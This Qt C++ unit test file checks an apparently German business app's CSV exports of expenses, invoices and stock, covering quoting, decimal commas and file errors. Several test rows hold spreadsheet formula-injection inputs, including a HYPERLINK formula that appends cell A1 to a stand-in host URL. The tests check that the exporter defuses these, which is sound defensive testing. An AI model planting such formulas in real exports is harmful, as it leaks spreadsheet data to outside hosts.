/*
 * Tests the CSV exports. Csv writes the expenses, the invoice journal and the stock list into any
 * QIODevice, and Repo's erstelle methods write the same exports from the store into the temp
 * folder under a name stamped to the minute. Expected bytes are built from the byte-order mark,
 * the header constants and literal rows. They cover quoting, decimal commas, a leading apostrophe
 * on cells a spreadsheet would run as formulas, and errors for unwritable devices or a file kept
 * open on Windows. The last test reads the real exports back with Python's csv module and compares
 * them field by field.
 */
#include "Csv.h"
#include "Fehler.h"
#include "Repo.h"
#include "TestLauf.h"
#include "Werkzeug.h"
#include "Testbestand.h"
#include "TestUmgebung.h"

#include <QBuffer>
#include <QDir>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QTest>

using namespace Qt::Literals::StringLiterals;
using namespace Testbestand;

namespace {

// The byte-order mark that every export starts with, before its header.
const QByteArray bom = "\xEF\xBB\xBF"_ba;
// Header lines separate their fields with ';' and end with '\n'. zeilen() relies on that final
// newline.
const QByteArray ausgabenKopf = "Datum;Typ;Kategorie;Beschreibung;Baustelle;Ausgelegt von;Erstattet;km;Betrag\n"_ba;
const QByteArray journalKopf =
    "Datum;Rechnungsnummer;Typ;Kunde;Baustelle;Betrag brutto;Status;F\xC3\xA4llig am;Bezahlt am\n"_ba;
// The stock list holds two tables: this parts header, then the per-site header, separated by an
// empty line.
const QByteArray lagerKopf =
    "K\xC3\xBCrzel;Name;Kategorie;Einheit;Gesamtbestand;Auf Baustellen;Im Lager;EK je Einheit;VK je Einheit\n"_ba;
const QByteArray lagerKopf2 = "Baustelle;K\xC3\xBCrzel;Name;Menge\n"_ba;

// Runs a writer against an in-memory QBuffer and returns everything it wrote, so the Csv functions
// can be tested without files.
template <typename Schreiber>
QByteArray inBytes(Schreiber schreibe)
{
    QBuffer puffer;
    puffer.open(QIODevice::WriteOnly);
    schreibe(puffer);
    return puffer.data();
}

// The rows as Python's csv module reads the file.
QList<QStringList> python(const QString &datei)
{
    // Runs python3 on the helper script from the test data folder with the file path. A nonzero
    // exit aborts the whole test run through qFatal with the script's error output.
    const LinuxWerkzeug::Ergebnis e = LinuxWerkzeug::lauf(u"python3"_s, {QStringLiteral(KORVI_TESTDATEN "/csv_lesen.py"), datei});
    if (e.code != 0)
        qFatal("csv_lesen.py: %s", e.fehler.constData());
    QList<QStringList> zeilen;
    // The script prints a JSON array of rows, each an array of strings. Non-string values would
    // turn into empty strings here.
    for (const QJsonValue &zeile : QJsonDocument::fromJson(e.ausgabe).array()) {
        QStringList felder;
        for (const QJsonValue &feld : zeile.toArray())
            felder << feld.toString();
        zeilen << felder;
    }
    return zeilen;
}

// Turns a header constant into one expected row: chopped(1) drops the newline, then the line is
// split at ';'. This works only because no header field contains a ';'.
QList<QStringList> zeilen(const QByteArray &kopf)
{
    return {QString::fromUtf8(kopf).chopped(1).split(u';')};
}

} // namespace

class TestCsv : public QObject
{
    Q_OBJECT

private slots:
    // Without data each file is the byte-order mark and its header lines; a file of the same name is replaced.
    void leer_data()
    {
        // art selects which Repo export is called; name is the file name it must produce.
        QTest::addColumn<QString>("art");
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("inhalt");
        QTest::newRow("expenses") << u"ausgaben"_s << u"korvi_ausgaben_2026-03-10_09-30.csv"_s << bom + ausgabenKopf;
        QTest::newRow("invoice journal") << u"journal"_s << u"korvi_rechnungsjournal_2026-03-10_09-30.csv"_s
                                         << bom + journalKopf;
        QTest::newRow("stock list") << u"lager"_s << u"korvi_lagerliste_2026-03-10_09-30.csv"_s
                                    << bom + lagerKopf + "\n"_ba + lagerKopf2;
    }

    void leer()
    {
        QFETCH(QString, art);
        QFETCH(QString, name);
        QFETCH(QByteArray, inhalt);
        TestUmgebung u;
        u.oeffneRepo();
        // With the catalogue emptied, the stock list writes only its two headers.
        Repo::i().leereKatalog();
        // A site, an interim report and a site without parts add no line.
        const qint64 b = baustelle(u"Leer"_s);
        rechnung(b, u"zwischenbericht"_s, 0, u""_s);
        // A stale file under the expected name. The final byte comparison proves the export
        // replaced it.
        TestUmgebung::schreibeDatei(u.temp() + u"/"_s + name, "alt"_ba);

        const QString pfad = art == u"ausgaben"_s  ? Repo::i().erstelleAusgabenCsv()
                             : art == u"journal"_s ? Repo::i().erstelleRechnungsjournalCsv()
                                                   : Repo::i().erstelleCsv();
        QCOMPARE(QFileInfo(pfad).fileName(), name);
        // The export must land directly in the temp folder; comparing absolute paths catches
        // relative or symlinked forms.
        QCOMPARE(QFileInfo(pfad).absolutePath(), QFileInfo(u.temp()).absoluteFilePath());
        QCOMPARE(TestUmgebung::leseDatei(pfad), inhalt);
    }

    // The export of the same minute still open in a spreadsheet: Windows replaces no file that is open, and the
    // export then fails with its reason, leaving the open file as it was and nothing beside it. Elsewhere the
    // file is replaced.
    void gleicherNameNochOffen()
    {
        TestUmgebung u;
        u.oeffneRepo();
        const QString name = u"korvi_lagerliste_2026-03-10_09-30.csv"_s;
        // The old file stays open for reading, which on Windows blocks replacing it.
        QFile offen(TestUmgebung::schreibeDatei(u.temp() + u"/"_s + name, "alt"_ba));
        QVERIFY(offen.open(QIODevice::ReadOnly));
#ifdef Q_OS_WIN
        try {
            Repo::i().erstelleCsv();
            // Reached only if the export did not throw.
            QFAIL("no error");
        } catch (const Fehler &f) {
            QVERIFY2(f.text().startsWith(u"Die CSV-Datei konnte nicht geschrieben werden: "_s), qPrintable(f.text()));
        }
        QCOMPARE(TestUmgebung::leseDatei(offen.fileName()), "alt"_ba);
        // Listing hidden files too makes any temporary file left beside the open one fail the
        // check.
        QCOMPARE(QDir(u.temp()).entryList(QDir::Files | QDir::Hidden), QStringList{name});
        offen.close();
#endif
        // Runs on every platform. On Windows it comes after the file was closed, so now the
        // replacement must succeed.
        const QString pfad = Repo::i().erstelleCsv();
        QCOMPARE(QFileInfo(pfad).fileName(), name);
        QVERIFY(TestUmgebung::leseDatei(pfad).startsWith(bom));
        QCOMPARE(QDir(u.temp()).entryList(QDir::Files | QDir::Hidden), QStringList{name});
    }

    // Every row copies the base expense through mit and changes only what the row is about.
    // AusgabeInfo adds the site name and the employee name shown in the Baustelle and Ausgelegt
    // von columns.
    void ausgabe_data()
    {
        QTest::addColumn<AusgabeInfo>("zeile");
        QTest::addColumn<QByteArray>("erwartet");
        const Ausgabe basis{.datum = u"2026-03-05"_s, .beschreibung = u"Dübel"_s, .kategorie = u"Material"_s};
        const auto mit = [&](auto aendern) {
            Ausgabe a = basis;
            aendern(a);
            return a;
        };
        // 12.5 becomes "12,50". Missing site and employee give empty quoted fields, and km and
        // Erstattet stay bare and empty.
        QTest::newRow("12.50 without km")
            << AusgabeInfo{mit([](Ausgabe &a) { a.betrag = 12.5; }), {}, {}}
            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;12,50\n"_ba;
        // Typ fahrt is written as "Fahrt", and 42 km becomes "42,00".
        QTest::newRow("trip of 42 km")
            << AusgabeInfo{mit([](Ausgabe &a) { a.typ = u"fahrt"_s; a.km = 42; a.betrag = 12.6; }), u"Haus"_s, {}}
            << "2026-03-05;Fahrt;\"Material\";\"D\xC3\xBC" "bel\";\"Haus\";\"\";;42,00;12,60\n"_ba;
        // Erstattet is filled only when an employee id is set, as "nein" or "ja". The amount -3
        // becomes "-3,00".
        QTest::newRow("paid by an employee, not refunded")
            << AusgabeInfo{mit([](Ausgabe &a) { a.mitarbeiter_id = 3; a.betrag = -3; }), {}, u"Anton"_s}
            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"Anton\";nein;;-3,00\n"_ba;
        // 1234.567 is rounded to two places: "1234,57".
        QTest::newRow("paid by an employee, refunded")
            << AusgabeInfo{mit([](Ausgabe &a) { a.mitarbeiter_id = 3; a.erstattet = true; a.betrag = 1234.567; }),
                           {}, u"Anton"_s}
            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"Anton\";ja;;1234,57\n"_ba;
        // The refund flag without an employee writes nothing in Erstattet. An unset amount leaves
        // Betrag empty.
        QTest::newRow("refunded without an employee")
            << AusgabeInfo{mit([](Ausgabe &a) { a.erstattet = true; }), {}, {}}
            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;\n"_ba;
        // Quotes inside a text field are doubled, and a ';' inside the quotes stays part of the
        // field.
        QTest::newRow("quote and separator in the description")
            << AusgabeInfo{mit([](Ausgabe &a) { a.beschreibung = u"Schrauben \"6x60\"; Dübel"_s; }), u"A \"B\""_s, {}}
            << "2026-03-05;Ausgabe;\"Material\";\"Schrauben \"\"6x60\"\"; D\xC3\xBC" "bel\";\"A \"\"B\"\"\";\"\";;;\n"_ba;
        // The date is normally written bare; once it contains a ';' it gets quotes.
        QTest::newRow("a bare field with a separator is quoted")
            << AusgabeInfo{mit([](Ausgabe &a) { a.datum = u"5.3.;26"_s; }), {}, {}}
            << "\"5.3.;26\";Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;\n"_ba;
        // Spreadsheets run these as formulas, quoted or not; negative amounts stay numbers.
        QTest::newRow("formula in the description")
            << AusgabeInfo{mit([](Ausgabe &a) {
                               // A leading '=' gets an apostrophe inside the quotes. The amount -3
                               // stays the plain number "-3,00".
                               a.beschreibung = u"=HYPERLINK(\"http://x.example/?\"&A1;\"Beleg\")"_s;
                               a.betrag = -3;
                           }),
                           {}, {}}
            << "2026-03-05;Ausgabe;\"Material\";\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Beleg\"\")\";\"\";"
               "\"\";;;-3,00\n"_ba;
        // A leading +, -, @ or tab in any text field gets the apostrophe. The km value -4 is a
        // number and is written as "-4,00" without one.
        QTest::newRow("plus, minus, at, tab and carriage return")
            << AusgabeInfo{mit([](Ausgabe &a) {
                               a.kategorie = u"+1"_s;
                               a.beschreibung = u"-2+3"_s;
                               a.km = -4;
                           }),
                           u"@SUMME(A1)"_s, u"\tAnton"_s}
            << "2026-03-05;Ausgabe;\"'+1\";\"'-2+3\";\"'@SUMME(A1)\";\"'\tAnton\";;-4,00;\n"_ba;
        // A bare field that starts with a carriage return before '=' gets both the apostrophe and
        // quotes.
        QTest::newRow("a bare field with a formula")
            << AusgabeInfo{mit([](Ausgabe &a) { a.datum = u"\r=1+1"_s; }), {}, {}}
            << "\"'\r=1+1\";Ausgabe;\"Material\";\"D\xC3\xBC" "bel\";\"\";\"\";;;\n"_ba;
        // LibreOffice skips a leading control character and runs what follows.
        QTest::newRow("NUL, unit separator and DEL before a formula")
            << AusgabeInfo{mit([](Ausgabe &a) {
                               // The control characters NUL, 0x1f, 0x7f and 0x85 in front of a
                               // formula also trigger the apostrophe. The last one is written in
                               // UTF-8. The _ba literal keeps its embedded NUL because it takes
                               // the literal's full size.
                               a.kategorie = QString(QChar(0)) + u"=1+1"_s;
                               a.beschreibung = QString(QChar(0x1f)) + u"=HYPERLINK(\"http://x.example\")"_s;
                           }),
                           QString(QChar(0x7f)) + u"=2"_s, QString(QChar(0x85)) + u"@x"_s}
            << "2026-03-05;Ausgabe;\"'\0=1+1\";\"'\x1f=HYPERLINK(\"\"http://x.example\"\")\";\"'\x7f=2\";"
               "\"'\xC2\x85@x\";;;\n"_ba;
        // Only the first character counts; =, +, - and @ later in the text are left alone.
        QTest::newRow("inside the text it stays")
            << AusgabeInfo{mit([](Ausgabe &a) { a.beschreibung = u"Dübel =, +, -, @"_s; }), {}, {}}
            << "2026-03-05;Ausgabe;\"Material\";\"D\xC3\xBC" "bel =, +, -, @\";\"\";\"\";;;\n"_ba;
    }

    // Writes a single row and compares the whole output, byte-order mark and header included.
    void ausgabe()
    {
        QFETCH(AusgabeInfo, zeile);
        QFETCH(QByteArray, erwartet);
        QCOMPARE(inBytes([&](QIODevice &d) { Csv::schreibeAusgaben(d, {zeile}); }), bom + ausgabenKopf + erwartet);
    }

    // Every row varies the base invoice r through mit. BerichtInfo adds the site name and the
    // customer name.
    void journal_data()
    {
        QTest::addColumn<BerichtInfo>("zeile");
        QTest::addColumn<QByteArray>("erwartet");
        const Bericht r{.baustelle_id = 1, .typ = u"rechnung"_s, .nummer = u"RE-2025-007"_s,
                        .datum = u"2025-03-07T16:20:00.000"_s, .betrag = 612.4, .status = u"offen"_s,
                        .faellig = u"2025-03-21T16:20:00.000"_s};
        const auto mit = [&](auto aendern) {
            Bericht b = r;
            aendern(b);
            return b;
        };
        // The time stamps are written as day dates in dd.MM.yyyy form. Number and status are bare,
        // customer and site are quoted, and the amount is "612,40".
        QTest::newRow("open invoice") << BerichtInfo{r, u"Dachausbau"_s, u"Falk"_s}
                                      << "07.03.2025;RE-2025-007;Rechnung;\"Falk\";\"Dachausbau\";612,40;offen;"
                                         "21.03.2025;\n"_ba;
        // Abschlag appears as "Abschlagsrechnung". A zero amount here is written as "0,00", unlike
        // in the expenses. An empty due date stays empty, and a payment time with microseconds
        // still yields its day.
        QTest::newRow("paid progress invoice of 0 without customer")
            << BerichtInfo{mit([](Bericht &b) {
                               b.typ = u"abschlag"_s;
                               b.betrag = 0;
                               b.status = u"bezahlt"_s;
                               b.faellig = u""_s;
                               b.bezahlt_am = u"2025-04-01T08:00:00.000123"_s;
                           }),
                           u"Dach \"Süd\""_s, {}}
            << "07.03.2025;RE-2025-007;Abschlagsrechnung;\"\";\"Dach \"\"S\xC3\xBC" "d\"\"\";0,00;bezahlt;;01.04.2025\n"_ba;
        // A verrechnet row leaves Bezahlt am empty even though bezahlt_am is set, and it keeps the
        // due date.
        QTest::newRow("progress invoice settled by the final invoice")
            << BerichtInfo{mit([](Bericht &b) {
                               b.typ = u"abschlag"_s;
                               b.status = u"verrechnet"_s;
                               b.bezahlt_am = u"2025-04-01T08:00:00.000"_s;
                           }),
                           u"Dachausbau"_s, u"Falk"_s}
            << "07.03.2025;RE-2025-007;Abschlagsrechnung;\"Falk\";\"Dachausbau\";612,40;verrechnet;21.03.2025;\n"_ba;
        // A plain day date is reformatted, an unreadable date is written as it stands, and a bare
        // number containing ';' is quoted.
        QTest::newRow("day dates and unreadable dates")
            << BerichtInfo{mit([](Bericht &b) {
                               b.datum = u"2025-12-24"_s;
                               b.faellig = u"bald"_s;
                               b.nummer = u"RE;1"_s;
                           }),
                           u"Haus"_s, {}}
            << "24.12.2025;\"RE;1\";Rechnung;\"\";\"Haus\";612,40;offen;bald;\n"_ba;
        // Bare fields starting with =, @ or - get the apostrophe without quotes. Quoted fields get
        // it inside the quotes, and the negative amount stays a number.
        QTest::newRow("formulas in the texts, a negative amount")
            << BerichtInfo{mit([](Bericht &b) {
                               b.nummer = u"=1+1"_s;
                               b.betrag = -4783.41;
                               b.status = u"@x"_s;
                               b.faellig = u"-bald"_s;
                           }),
                           u"+Haus"_s, u"=HYPERLINK(\"http://x.example\")"_s}
            << "07.03.2025;'=1+1;Rechnung;\"'=HYPERLINK(\"\"http://x.example\"\")\";\"'+Haus\";-4783,41;'@x;"
               "'-bald;\n"_ba;
    }

    void journal()
    {
        QFETCH(BerichtInfo, zeile);
        QFETCH(QByteArray, erwartet);
        QCOMPARE(inBytes([&](QIODevice &d) { Csv::schreibeRechnungsjournal(d, {zeile}); }),
                 bom + journalKopf + erwartet);
    }

    // The first argument pairs each part with its quantity on sites; the second lists each site
    // with its parts and quantities. Im Lager is stock minus on sites, here 10 - 12 = -2. The
    // category rahmen is written as "Rahmen", an unknown one as "Sonstiges", a missing unit as
    // "Stk.", and missing prices as empty fields. A site with no parts writes no line, and a
    // negative quantity is kept.
    void lagerliste()
    {
        const Teil geruest{.kuerzel = u"VR 200"_s, .name = u"Rahmen 2,00 m"_s, .kategorie = u"rahmen"_s,
                           .bestand = 10, .preis_ek = 45.5, .preis_vk = 0.5};
        const Teil fremd{.kuerzel = u"X"_s, .name = u"Alt \"1\""_s, .kategorie = u"unbekannt"_s, .einheit = u"m"_s};
        const QByteArray bytes = inBytes([&](QIODevice &d) {
            Csv::schreibeLagerliste(d, {{geruest, 12}, {fremd, 0}},
                                    {{u"Haus; Nord"_s, {{geruest, 12}}}, {u"Leer"_s, {}}, {u"Zu"_s, {{fremd, -1}}}});
        });
        QCOMPARE(bytes, bom + lagerKopf
                            + "\"VR 200\";\"Rahmen 2,00 m\";\"Rahmen\";\"Stk.\";10;12;-2;45,50;0,50\n"
                              "\"X\";\"Alt \"\"1\"\"\";\"Sonstiges\";\"m\";0;0;0;;\n"
                              "\n"_ba
                            + lagerKopf2
                            + "\"Haus; Nord\";\"VR 200\";\"Rahmen 2,00 m\";12\n"
                              "\"Zu\";\"X\";\"Alt \"\"1\"\"\";-1\n"_ba);
    }

    // Text cells that a spreadsheet would run get a leading '; the stock figures stay numbers, a negative one too.
    void lagerlisteMitFormeln()
    {
        // The code and the unit get the apostrophe. The category label comes from the mapping and
        // is left alone, and Im Lager 1 - 3 = -2 stays a bare number.
        const Teil teil{.kuerzel = u"-SF 60"_s, .name = u"=HYPERLINK(\"http://x.example\")"_s, .kategorie = u"rahmen"_s,
                        .bestand = 1, .einheit = u"@Stk."_s};
        const QByteArray bytes = inBytes([&](QIODevice &d) {
            Csv::schreibeLagerliste(d, {{teil, 3}}, {{u"+Baustelle"_s, {{teil, 3}}}});
        });
        QCOMPARE(bytes, bom + lagerKopf
                            + "\"'-SF 60\";\"'=HYPERLINK(\"\"http://x.example\"\")\";\"Rahmen\";\"'@Stk.\";1;3;-2;;\n"
                              "\n"_ba
                            + lagerKopf2 + "\"'+Baustelle\";\"'-SF 60\";\"'=HYPERLINK(\"\"http://x.example\"\")\";3\n"_ba);
    }

    // Writing to a read-only buffer fails. Qt prints a warning, which ignoreMessage expects, and
    // the writer must turn the failure into Fehler even with no rows.
    void geraetNimmtNichts()
    {
        QBuffer nurLesen;
        nurLesen.open(QIODevice::ReadOnly);
        QTest::ignoreMessage(QtWarningMsg, "QIODevice::write (QBuffer): ReadOnly device");
        QVERIFY_THROWS_EXCEPTION(Fehler, Csv::schreibeAusgaben(nurLesen, {}));
    }

    // The exports of a small store, read back by Python's csv module: rows in order, every field whole.
    void ausDemBestand()
    {
        KORVI_LINUX_WERKZEUG("python3");
        TestUmgebung u;
        u.oeffneRepo();
        Repo::i().leereKatalog();
        // A customer name with a ';' must come back as one field.
        const qint64 k = kunde(u"Falk; Söhne"_s);
        const qint64 aktiv = baustelle(u"Dachausbau"_s, k);
        // The clock steps give the sites different creation times, which decide the newest-first
        // site order in the stock list.
        u.schiebeZeit(60);
        const qint64 neuer = baustelle(u"Keller \"Ost\""_s);
        u.schiebeZeit(60);
        const qint64 zu = baustelle(u"Garage"_s);
        const qint64 m = mitarbeiter(u"Anton"_s);

        const qint64 gb10 = teil(u"GB 10"_s, false, 20, u"boeden"_s);
        const qint64 gb9 = teil(u"GB 9"_s, false, 5, u"boeden"_s);
        const qint64 r1 = teil(u"R1"_s, false, 8, u"rahmen"_s);
        Repo::i().buche(aktiv, gb10, 3);
        Repo::i().buche(aktiv, r1, 2);
        Repo::i().buche(neuer, gb9, 1);
        Repo::i().buche(zu, gb10, 4);
        Repo::i().setzeBaustellenStatus(zu, u"abgeschlossen"_s);

        // Stores an expense of category Material on the active site, paid by Anton.
        const auto ausgabe = [&](const QString &datum, const QString &beschreibung, double betrag) {
            return Repo::i().speichereAusgabe(Ausgabe{.datum = datum, .betrag = betrag,
                                                      .beschreibung = beschreibung, .kategorie = u"Material"_s,
                                                      .baustelle_id = aktiv, .mitarbeiter_id = m});
        };
        // The expenses are stored out of date order. The export sorts them by date and keeps
        // same-day rows in insert order, "zweite" before "dritte".
        ausgabe(u"2026-03-05"_s, u"zweite am Tag"_s, 2);
        // Quotes, a ';' and a newline inside one description must survive the round trip as a
        // single field.
        ausgabe(u"2026-03-01"_s, u"Schrauben \"6x60\"; Dübel\nund Kleinkram"_s, 12.5);
        ausgabe(u"2026-03-05"_s, u"dritte am Tag"_s, 3);

        rechnung(aktiv, u"abschlag"_s, 1000, u"bezahlt"_s, u"2026-02-01T10:00:00.000"_s, u"RE-2026-001"_s);
        rechnung(neuer, u"rechnung"_s, 612.4, u"offen"_s, u"2026-03-07T16:20:00.000"_s, u"RE-2026-002"_s);
        // An interim report adds no line to the journal, which therefore lists only the two
        // invoices.
        rechnung(aktiv, u"zwischenbericht"_s, 0, u""_s, u"2026-03-08T10:00:00.000"_s);

        // Erstattet reads "nein" because an employee is set, and km stays empty.
        const QList<QStringList> ausgaben =
            zeilen(ausgabenKopf)
            + QList<QStringList>{{u"2026-03-01"_s, u"Ausgabe"_s, u"Material"_s,
                                  u"Schrauben \"6x60\"; Dübel\nund Kleinkram"_s, u"Dachausbau"_s, u"Anton"_s,
                                  u"nein"_s, u""_s, u"12,50"_s},
                                 {u"2026-03-05"_s, u"Ausgabe"_s, u"Material"_s, u"zweite am Tag"_s, u"Dachausbau"_s,
                                  u"Anton"_s, u"nein"_s, u""_s, u"2,00"_s},
                                 {u"2026-03-05"_s, u"Ausgabe"_s, u"Material"_s, u"dritte am Tag"_s, u"Dachausbau"_s,
                                  u"Anton"_s, u"nein"_s, u""_s, u"3,00"_s}};
        QCOMPARE(python(Repo::i().erstelleAusgabenCsv()), ausgaben);

        // The journal writes the day of the stored time stamps.
        const QList<QStringList> journal =
            zeilen(journalKopf)
            + QList<QStringList>{{u"01.02.2026"_s, u"RE-2026-001"_s, u"Abschlagsrechnung"_s, u"Falk; Söhne"_s,
                                  u"Dachausbau"_s, u"1000,00"_s, u"bezahlt"_s, u""_s, u""_s},
                                 {u"07.03.2026"_s, u"RE-2026-002"_s, u"Rechnung"_s, u""_s, u"Keller \"Ost\""_s,
                                  u"612,40"_s, u"offen"_s, u""_s, u""_s}};
        QCOMPARE(python(Repo::i().erstelleRechnungsjournalCsv()), journal);

        // Parts in part order; sites active first, newest first, the closed one after them.
        const QList<QStringList> lager =
            zeilen(lagerKopf)
            + QList<QStringList>{
                {u"R1"_s, u"R1"_s, u"Rahmen"_s, u"Stk."_s, u"8"_s, u"2"_s, u"6"_s, u""_s, u""_s},
                {u"GB 9"_s, u"GB 9"_s, u"Böden & Beläge"_s, u"Stk."_s, u"5"_s, u"1"_s, u"4"_s, u""_s, u""_s},
                {u"GB 10"_s, u"GB 10"_s, u"Böden & Beläge"_s, u"Stk."_s, u"20"_s, u"7"_s, u"13"_s, u""_s, u""_s},
                {}}
            + zeilen(lagerKopf2)
            + QList<QStringList>{{u"Keller \"Ost\""_s, u"GB 9"_s, u"GB 9"_s, u"1"_s},
                                 {u"Dachausbau"_s, u"R1"_s, u"R1"_s, u"2"_s},
                                 {u"Dachausbau"_s, u"GB 10"_s, u"GB 10"_s, u"3"_s},
                                 {u"Garage"_s, u"GB 10"_s, u"GB 10"_s, u"4"_s}};
        QCOMPARE(python(Repo::i().erstelleCsv()), lager);
    }
};

KORVI_TEST_OHNE_GUI(TestCsv)
#include "tst_csv.moc"
